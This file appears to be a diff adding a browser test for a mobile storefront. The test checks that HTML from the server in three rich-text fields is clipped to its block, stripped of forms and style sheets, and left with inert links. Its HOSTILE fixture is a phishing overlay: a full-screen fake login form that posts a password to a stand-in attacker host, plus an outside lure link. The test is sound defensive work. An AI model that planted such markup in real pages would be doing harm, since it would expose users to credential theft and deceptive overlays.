@@ -1,0 +1,179 @@
+// Server rich text in a real browser: HTML that tries to cover the whole app with a login form and to
+// lead it away to another site stays a drawing inside its own block, in every field the storefront
+// draws as HTML.
+import type { BrowserContext, Page } from 'playwright-core'
+import { describe, expect, it } from 'vitest'
+import { homeLoaded, useHarness } from './harness.ts'
+
+type Json = Record<string, unknown>
+
+const OUTSIDE = 'https://evil.example/'
+
+/** A full-screen layer above everything, asking for a password and offering an outside link. */
+const HOSTILE =
+  '<div class="hostile" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,0.6)">' +
+  `<form action="${OUTSIDE}steal" method="post"><p>请重新登录</p>` +
+  '<input name="pwd" type="password" placeholder="密码"><select name="q"><option>选项一</option></select>' +
+  '<textarea name="t">留言内容</textarea><button type="submit">登录</button></form>' +
+  `<a class="hostile__link" href="${OUTSIDE}" target="_blank">领取福利</a>` +
+  '<style>.tab-bar__bar{display:none!important}</style></div>'
+
+async function shopSetting(baseUrl: string, fields: Json): Promise<void> {
+  const res = await fetch(new URL('__control/setting', baseUrl), {
+    method: 'POST',
+    headers: { 'content-type': 'application/json' },
+    body: JSON.stringify(fields),
+  })
+  if (!res.ok) throw new Error(`control setting answered ${res.status}`)
+}
+
+/** The page record as the app receives it, edited on its way. */
+async function answerEdited(context: BrowserContext, path: string, edit: (result: unknown) => unknown) {
+  await context.route(
+    (url) => url.pathname === path,
+    async (route) => {
+      const response = await route.fetch()
+      const body = (await response.json()) as Json
+      await route.fulfill({ response, json: { ...body, result: edit(body.result) } })
+    },
+  )
+}
+
+/** Where each rich-text field lives in its page record. */
+const FIELDS = [
+  {
+    field: 'the decorated rich-text floor',
+    classic: false,
+    path: '/api/shop/mobile/index',
+    block: '.rich-text-floor .rich-text',
+    edit(result: unknown) {
+      // the decorated record travels as JSON text
+      const record = JSON.parse(String(result)) as { floors: Json[] }
+      for (const floor of record.floors)
+        if (floor.type === 'richText') (floor.data as Json).richTextData = `<h3>关于我们</h3>${HOSTILE}`
+      return JSON.stringify(record)
+    },
+  },
+  {
+    field: 'the notice bar',
+    classic: false,
+    path: '/api/shop/mobile/index',
+    block: '.notice-bar__text.rich-text',
+    edit(result: unknown) {
+      const record = JSON.parse(String(result)) as { floors: Json[] }
+      for (const floor of record.floors)
+        if (floor.type === 'noticeBar')
+          // the notice's own link is left off: only the HTML could move the app here
+          (floor.data as Json).contentList = [{ title: `<p>新客${HOSTILE}</p>`, show: true, url: {} }]
+      return JSON.stringify(record)
+    },
+  },
+  {
+    field: 'the classic rich text',
+    classic: true,
+    path: '/api/index',
+    block: '.old-rich-text .rich-text',
+    edit(result: unknown) {
+      const record = result as { components: Json[] }
+      for (const floor of record.components)
+        if (floor.type === 'richText') floor.content = `<h3>关于我们</h3>${HOSTILE}`
+      return record
+    },
+  },
+]
+
+describe('server rich text stays inside its block', () => {
+  const h = useHarness()
+
+  /** A phone whose once-only advert and follow bar were already shown, so nothing else covers the page. */
+  async function quietPhone(): Promise<BrowserContext> {
+    const context = await h.newPhoneContext()
+    await context.addInitScript(() => {
+      // the script runs on the blank first document too, which has no storage
+      if (!location.href.startsWith('http')) return
+      localStorage.setItem('FIRST_FLAG', '1')
+      localStorage.setItem('OFFICIAL_ACCOUNT', 'true')
+    })
+    return context
+  }
+
+  /** The element drawn at a point of the screen, as a selector-like name for messages. */
+  const hitAt = (page: Page, x: number, y: number) =>
+    page.evaluate(
+      ([x, y]) => {
+        const el = document.elementFromPoint(x, y)
+        return el
+          ? el.closest('.hostile')
+            ? 'hostile'
+            : el.closest('.tab-bar')
+              ? 'tab-bar'
+              : 'page'
+          : 'none'
+      },
+      [x, y] as const,
+    )
+
+  it.each(FIELDS)('$field: drawn clipped, without its form, and its link leads nowhere', async (f) => {
+    if (f.classic) await shopSetting(h.url, { decorateType: 0 })
+    const context = await quietPhone()
+    await answerEdited(context, f.path, f.edit)
+    const page = await h.openApp('', { context })
+    await homeLoaded(page)
+    const block = page.locator(`.home ${f.block}`)
+    await expect.poll(() => block.locator('.hostile__link').count(), { timeout: 10000 }).toBe(1)
+    // the product floors above grow as they load: scroll until the block stays on the screen
+    await expect
+      .poll(
+        () =>
+          block.evaluate(async (el) => {
+            el.scrollIntoView({ block: 'center' })
+            await new Promise((r) => setTimeout(r, 200))
+            const r = el.getBoundingClientRect()
+            const room = document.querySelector('.page-frame:not(.page-frame--hidden) .tab-bar__spacer')!
+            // room above it for a tap that must miss it (the last floor ends on the tab bar)
+            return r.top > 100 && r.bottom <= innerHeight - room.getBoundingClientRect().height + 1
+          }),
+        { timeout: 10000 },
+      )
+      .toBe(true)
+    await h.screenshot(page, `richtext-safety-${f.classic ? 'classic' : 'decorated'}-${f.block}`)
+
+    // the block is the layer's containing block and clip: it fills the block and nothing more
+    const [box, layer] = await block.evaluate((el) =>
+      [el, el.querySelector('.hostile')!].map((e) => {
+        const r = e.getBoundingClientRect()
+        return [r.left, r.top, r.width, r.height].map(Math.round)
+      }),
+    )
+    expect(layer).toEqual(box)
+    expect(box[3]).toBeLessThan(200)
+    // outside the block the page and the tab bar are what a tap meets, the bar not hidden by a style sheet
+    expect(await page.locator('.tab-bar__bar').isVisible()).toBe(true)
+    const tab = await page.locator('.tab-bar__bar').boundingBox()
+    expect(await hitAt(page, tab!.x + 20, tab!.y + tab!.height / 2)).toBe('tab-bar')
+    expect(await hitAt(page, 187, box[1] - 5)).toBe('page')
+    if (box[1] + box[3] + 5 < tab!.y) expect(await hitAt(page, 187, box[1] + box[3] + 5)).toBe('page')
+
+    // the form, its controls and their texts are gone, and so is the style sheet
+    expect(
+      await page.locator('.rich-text :is(form, input, button, select, option, textarea, style)').count(),
+    ).toBe(0)
+    expect(await page.locator('form, [name="pwd"]').count()).toBe(0)
+    expect((await block.textContent())?.replace(/\s+/g, '')).toMatch(/请重新登录领取福利$/)
+
+    // the link stays drawn and a tap on it moves nothing, here or in a new tab
+    const address = page.url()
+    await block.locator('.hostile__link').click()
+    await page.waitForTimeout(500)
+    expect(page.url()).toBe(address)
+    expect(context.pages()).toHaveLength(1)
+    expect(await block.locator('.hostile__link').getAttribute('href')).toBe(null)
+
+    // and the tab bar still takes its tap
+    await page.locator('.tab-bar__tab', { hasText: '分类' }).click()
+    await expect
+      .poll(() => page.locator('.page-frame:not(.page-frame--hidden)').getAttribute('data-route'))
+      .toBe('pages/category/category')
+    expect(h.errorsOf(page)).toEqual([])
+  })
+})
